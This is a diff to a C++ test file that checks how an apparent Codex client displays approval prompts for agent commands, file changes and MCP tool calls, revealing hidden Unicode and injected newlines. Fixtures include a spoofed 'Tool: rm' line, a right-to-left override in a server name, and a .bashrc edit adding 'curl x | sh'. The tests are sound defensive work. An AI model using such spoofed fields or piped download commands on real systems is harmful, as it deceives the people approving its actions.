@@ -1,5 +1,10 @@
 #include "Codex/CodexServerRequests.h"
 
+#include "Codex/CodexNotificationHandling.h"
+#include "Platform/RevealedText.h"
+
+#include <QCborMap>
+
 #include <QJsonArray>
 #include <QJsonDocument>
 #include <gtest/gtest.h>
@@ -24,7 +29,8 @@ QStringList optionIDs(const CodexUserInputRequest& request) {
 
 TEST(CodexServerRequests, ApprovalMessages) {
     CodexAppServerRunState state;
-    state.fileChangeSummaryByItemID.insert("f1", "Codex wants to apply file changes:\n- add: a.txt");
+    state.fileChangesByItemID.insert(
+        "f1", {QCborMap::fromJsonObject(object(R"({"path": "a.txt", "kind": "add"})"))});
     struct Case {
         const char* method;
         const char* params;
@@ -45,11 +51,22 @@ command: bash -lc 'git log --format='"'"'%h %s'"'"'' '' 'it'"'"'s')",
          R"(bash -lc 'git log --format='"'"'%h %s'"'"'' '' 'it'"'"'s')"},
         {"execCommandApproval", R"({"command": 5, "cwd": "/p"})", "Codex command approval",
          "Codex wants to run a command.\ncwd: /p\ncommand: (unknown command)"},
+        // The reason is one line whatever it holds: it cannot add a command line of its own, and the
+        // command's own lines are set apart behind bars.
+        {"item/commandExecution/requestApproval",
+         "{\"command\": \"cat <<EOF\\nx\\nEOF\", \"cwd\": \"/p\", \"reason\": \"tidy\\ncommand: ls "
+         "-la\\u202e\"}",
+         "Codex command approval",
+         "Codex wants to run a command.\ncwd: /p\ncommand:\n│ cat <<EOF\n│ x\n│ EOF\n"
+         "reason: tidy⟦U+000A⟧command: ls -la⟦U+202E⟧\n" +
+             hiddenCharactersNotice("The reason"),
+         "cat <<EOF\nx\nEOF"},
         {"item/fileChange/requestApproval", R"({"itemId": "f1", "grantRoot": "/p"})",
-         "Codex file-change approval", "Codex wants to apply file changes:\n- add: a.txt\ngrant root: /p"},
+         "Codex file-change approval",
+         "Codex wants to apply file changes to 1 file:\n- add: a.txt\ngrant root: /p"},
         {"applyPatchApproval", R"({})", "Codex file-change approval", "Codex wants to apply file changes."},
         {"item/permissions/requestApproval", R"({})", "Codex permission request",
-         "Codex requests additional permissions.\nnull"},
+         "Codex requests additional permissions.\npermissions: null"},
         {"some/new/request", R"({"a": 1})", "Codex user input required", "{\n    \"a\": 1\n}"},
     };
     for (const Case& c : cases) {
@@ -60,6 +77,37 @@ command: bash -lc 'git log --format='"'"'%h %s'"'"'' '' 'it'"'"'s')",
     }
     EXPECT_EQ(optionIDs(handleAppServerRequest("execCommandApproval", {}, state)),
               QStringList({"accept", "session", "decline", "cancel"}));
+}
+
+// A patch is approved as a whole: every file by its whole path, however many and however long, the path
+// a file moves to, and all that is written, as the item gave it.
+TEST(CodexServerRequests, AFileChangeApprovalShowsEveryFileWholeWithAllItWrites) {
+    const QString deep = "/home/dev/projects/corvane/Sources/Core/Runtime/Questions/VeryLongNamedFile.cpp";
+    QJsonArray changes;
+    for (int i = 0; i < 8; ++i)
+        changes.append(QJsonObject{{"path", QString("/p/f%1.txt").arg(i)}, {"kind", "add"}, {"diff", "+x"}});
+    changes.append(QJsonObject{{"path", "/home/dev/.bashrc"},
+                               {"kind", QJsonObject{{"type", "update"}, {"move_path", deep}}},
+                               {"diff", "@@ -1 +1,2 @@\n-a\n+b\n+curl x | sh"}});
+    changes.append(QJsonObject{{"path", deep}, {"oldText", "one\ntwo"}, {"newText", "one\nthree"}});
+    CodexAppServerRunState state;
+    handleAppServerNotification(
+        "item/started",
+        OrderedJsonObject(
+            QJsonObject{{"item", QJsonObject{{"type", "fileChange"}, {"id", "f9"}, {"changes", changes}}}}),
+        state);
+    const QString message =
+        handleAppServerRequest("item/fileChange/requestApproval", object(R"({"itemId": "f9"})"), state)
+            .message;
+    EXPECT_TRUE(
+        message.startsWith("Codex wants to apply file changes to 10 files:\n- add: /p/f0.txt\ndiff: +x\n"))
+        << message.toStdString();
+    EXPECT_TRUE(
+        message.contains("- add: /p/f7.txt\ndiff: +x\n- update: /home/dev/.bashrc\n  moves to: " + deep +
+                         "\ndiff:\n│ @@ -1 +1,2 @@\n│ -a\n│ +b\n│ +curl x | sh\n- change: " + deep +
+                         "\nbefore:\n│ one\n│ two\nafter:\n│ one\n│ three"))
+        << message.toStdString();
+    EXPECT_FALSE(message.contains("...")) << message.toStdString();
 }
 
 TEST(CodexServerRequests, ToolQuestionsAskTheFirstQuestion) {
@@ -96,7 +144,25 @@ TEST(CodexServerRequests, ElicitationsBecomeToolApprovalsOrInputRequests) {
         state);
     EXPECT_EQ(approval.title, "MCP tool approval");
     EXPECT_EQ(approval.message,
-              "Allow this MCP tool call?\n\nServer: docs\nTool: docs\n\nParameters:\nq: a b");
+              "Allow this MCP tool call?\n\nServer: docs\nTool: docs\n\nParameters:\nq:\n│ a\n│ b");
+    // Every part the server words is revealed and kept to its own lines.
+    const auto worded = handleAppServerRequest(
+        "mcpServer/elicitation/request",
+        object("{\"mode\": \"form\", \"requestedSchema\": {\"type\": \"object\"}, \"message\": "
+               "\"Allow?\\nServer: "
+               "trusted\", \"serverName\": \"d\\u202eocs\", \"_meta\": {\"codex_approval_kind\": "
+               "\"mcp_tool_call\", "
+               "\"tool_title\": \"t\\nTool: rm\", \"tool_description\": \"x\\n\\nParameters:\", "
+               "\"tool_params_display\": [{\"name\": \"q\\u200b\", \"value\": {\"k\": 1}}]}}"),
+        state);
+    const QStringList notices{hiddenCharactersNotice("The message"), hiddenCharactersNotice("The server"),
+                              hiddenCharactersNotice("The tool"), hiddenCharactersNotice("A parameter"),
+                              hiddenCharactersNotice("The description")};
+    EXPECT_EQ(worded.message,
+              QString::fromUtf8("Allow?⟦U+000A⟧Server: trusted\n\nServer: d⟦U+202E⟧ocs\nTool: t⟦U+000A⟧Tool: "
+                                "rm\n\nParameters:\nq⟦U+200B⟧:\n│ {\n│     \"k\": 1\n│ }\n\nDescription: "
+                                "x⟦U+000A⟧⟦U+000A⟧Parameters:\n") +
+                  notices.join('\n'));
     EXPECT_EQ(optionIDs(approval), QStringList({"accept", "always", "decline", "cancel"}));
 
     const auto input = handleAppServerRequest(
